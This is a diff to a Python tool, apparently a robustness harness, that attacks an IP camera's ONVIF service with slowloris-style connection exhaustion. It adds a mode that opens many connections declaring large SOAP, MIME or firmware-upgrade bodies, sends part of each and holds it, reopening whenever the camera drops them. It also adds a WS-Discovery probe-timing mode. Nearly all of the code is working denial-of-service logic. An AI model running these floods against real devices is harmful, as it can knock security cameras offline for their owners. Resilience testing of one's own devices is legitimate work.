@@ -5,8 +5,11 @@ takes it; trickle: one request sent one byte every ARG seconds; hold: ARG connec
 and left idle; half: ARG connections from each SOURCE that send half a request header and
 are opened again when the camera closes them; slow: from each SOURCE one authenticated
 GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
-be a comma-separated list of addresses; probes: ARG WS-Discovery Probes sent to the camera's
-UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted. Prints "ready" once the attack is under way, then,
+be a comma-separated list of addresses; bodies: from each SOURCE N connections (ARG
+"N:DECLARED:SENT:TYPE", TYPE soap, mime, upload: a firmware upgrade, or login-upload: one with a login) that declare a GetSystemDateAndTime body of DECLARED
+bytes, send SENT bytes of it and hold, opened again when the camera closes them; probes: ARG WS-Discovery Probes sent to the camera's
+UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted; pace: from each SOURCE ARG Probes with MessageIDs of their
+own, the first of them sent three times, each answer's delay and count per MessageID. Prints "ready" once the attack is under way, then,
 when it has ended (attrs, trickle) or when standard input closes (hold, half, slow), one JSON
 line with what the camera did."""
 import base64
@@ -85,18 +88,23 @@ def first_line(s, timeout):
         return ""
 
 
-def profiles_request():
+def security_header():
+    """A fresh UsernameToken of ATTACK_USER and ATTACK_PASSWORD."""
     user, password = os.environ.get("ATTACK_USER", "admin"), os.environ.get("ATTACK_PASSWORD", "")
     nonce = os.urandom(16)
     created = datetime.datetime.now(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")
     digest = base64.b64encode(hashlib.sha1(nonce + created.encode() + password.encode()).digest()).decode()
     wsse = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-secext-1.0.xsd"
     wsu = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-utility-1.0.xsd"
-    header = ('<wsse:Security xmlns:wsse="%s" xmlns:wsu="%s"><wsse:UsernameToken><wsse:Username>%s'
-              '</wsse:Username><wsse:Password Type="http://docs.oasis-open.org/wss/2004/01/oasis-200401-'
-              'wss-username-token-profile-1.0#PasswordDigest">%s</wsse:Password><wsse:Nonce>%s</wsse:Nonce>'
-              '<wsu:Created>%s</wsu:Created></wsse:UsernameToken></wsse:Security>'
-              % (wsse, wsu, user, digest, base64.b64encode(nonce).decode(), created))
+    return ('<wsse:Security xmlns:wsse="%s" xmlns:wsu="%s"><wsse:UsernameToken><wsse:Username>%s'
+            '</wsse:Username><wsse:Password Type="http://docs.oasis-open.org/wss/2004/01/oasis-200401-'
+            'wss-username-token-profile-1.0#PasswordDigest">%s</wsse:Password><wsse:Nonce>%s</wsse:Nonce>'
+            '<wsu:Created>%s</wsu:Created></wsse:UsernameToken></wsse:Security>'
+            % (wsse, wsu, user, digest, base64.b64encode(nonce).decode(), created))
+
+
+def profiles_request():
+    header = security_header()
     return request(('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope">'
                     '<s:Header>%s</s:Header><s:Body><trt:GetProfiles xmlns:trt="http://www.onvif.org/ver10/'
                     'media/wsdl"/></s:Body></s:Envelope>' % header).encode())
@@ -211,7 +219,37 @@ elif mode == "probes":
         time.sleep(0.05)
     print(json.dumps({"sent": total, "seconds": sent_for, "answers": answers, "bytes": answer_bytes,
                       "largest": largest}), flush=True)
-elif mode in ("half", "slow"):
+elif mode == "pace":
+    def probe_text(mid):
+        return ('<?xml version="1.0" encoding="UTF-8"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope" '
+                'xmlns:a="http://schemas.xmlsoap.org/ws/2004/08/addressing" '
+                'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery"><s:Header><a:MessageID>%s</a:MessageID>'
+                '<a:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</a:To><a:Action>'
+                'http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</a:Action></s:Header><s:Body><d:Probe>'
+                '<d:Types xmlns:dn="http://www.onvif.org/ver10/network/wsdl">dn:NetworkVideoTransmitter</d:Types>'
+                '</d:Probe></s:Body></s:Envelope>' % mid).encode()
+    socks, sent_at = [], {}
+    print("ready", flush=True)
+    for n, src in enumerate(SOURCES):
+        u = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+        u.bind((src, 0))
+        socks.append(u)
+        ids = ["urn:uuid:pace-%d-%d-%d" % (os.getpid(), n, i) for i in range(int(arg))]
+        for mid in ids[:1] * 3 + ids[1:]:
+            sent_at.setdefault(mid, time.monotonic())
+            u.sendto(probe_text(mid), (camera, 3702))
+    delays, answers = {}, {}
+    end = time.monotonic() + 3
+    while time.monotonic() < end:
+        r, _, _ = select.select(socks, [], [], 0.1)
+        for u in r:
+            data = u.recv(65536).decode(errors="replace")
+            for mid in sent_at:
+                if ">%s<" % mid in data:
+                    answers[mid] = answers.get(mid, 0) + 1
+                    delays.setdefault(mid, time.monotonic() - sent_at[mid])
+    print(json.dumps({"sent": len(sent_at), "delays": delays, "answers": answers}), flush=True)
+elif mode in ("half", "slow", "bodies"):
     stop = threading.Event()
     counts = {"opened": 0, "closed": 0, "answered": 0, "statuses": {}}
     lock = threading.Lock()
@@ -232,14 +270,15 @@ elif mode in ("half", "slow"):
         count("opened")
         return s
 
-    def half(src):
-        # Half a header, then nothing: opened again as soon as the camera lets it go.
+    def send_and_hold(src, make):
+        # Part of a request (made anew for each connection), then nothing: opened again as soon
+        # as the camera lets it go.
         while not stop.is_set():
             s = opened(src)
             if s is None:
                 continue
             try:
-                s.sendall(b"POST /onvif/device_service HTTP/1.1\r\nHost: camera\r\nContent-Le")
+                s.sendall(make())
                 while not stop.is_set():
                     r, _, _ = select.select([s], [], [], 0.2)
                     if r:
@@ -249,6 +288,31 @@ elif mode in ("half", "slow"):
             except OSError:
                 count("closed")
             s.close()
+
+    def half(src):
+        send_and_hold(src, lambda: b"POST /onvif/device_service HTTP/1.1\r\nHost: camera\r\nContent-Le")
+
+    def bodies(src):
+        # A header and most of a body.
+        n, declared, sent, kind = arg.split(":")
+        ctype = ("application/soap+xml" if kind == "soap"
+                 else "multipart/related; boundary=\"b\"; type=\"application/xop+xml\"")
+        head = ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: %s\r\nContent-Length: %s\r\n\r\n"
+                % (camera, ctype, declared)).encode()
+        def make():
+            part = envelope("")
+            if kind in ("upload", "login-upload"):  # a firmware upgrade's MIME message
+                part = (b"--b\r\nContent-Type: application/xop+xml\r\n\r\n" + part.replace(
+                    b'<tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>',
+                    b'<tds:UpgradeSystemFirmware xmlns:tds="http://www.onvif.org/ver10/device/wsdl"><tds:Firmware>'
+                    b'<xop:Include xmlns:xop="http://www.w3.org/2004/08/xop/include" href="cid:fw"/></tds:Firmware>'
+                    b'</tds:UpgradeSystemFirmware>') + b"\r\n--b\r\nContent-ID: <fw>\r\n\r\n")
+                if kind == "login-upload":
+                    part = part.replace(b"<s:Body>", b"<s:Header>%s</s:Header><s:Body>" % security_header().encode())
+            else:
+                part = part[:part.index(b"</s:Body>")] + b"<!-- "
+            return head + part.ljust(int(sent), b"x")[:int(sent)]
+        send_and_hold(src, make)
 
     def slow(src):
         # A legal request, a byte at a time over ARG seconds; the answer read, then the next.
@@ -271,8 +335,9 @@ elif mode in ("half", "slow"):
                 count("closed")
             s.close()
 
-    per = int(arg) if mode == "half" else 1
-    threads = [threading.Thread(target=half if mode == "half" else slow, args=(src,), daemon=True)
+    per = int(arg) if mode == "half" else int(arg.split(":")[0]) if mode == "bodies" else 1
+    target = {"half": half, "slow": slow, "bodies": bodies}[mode]
+    threads = [threading.Thread(target=target, args=(src,), daemon=True)
                for src in SOURCES for _ in range(per)]
     for t in threads:
         t.start()
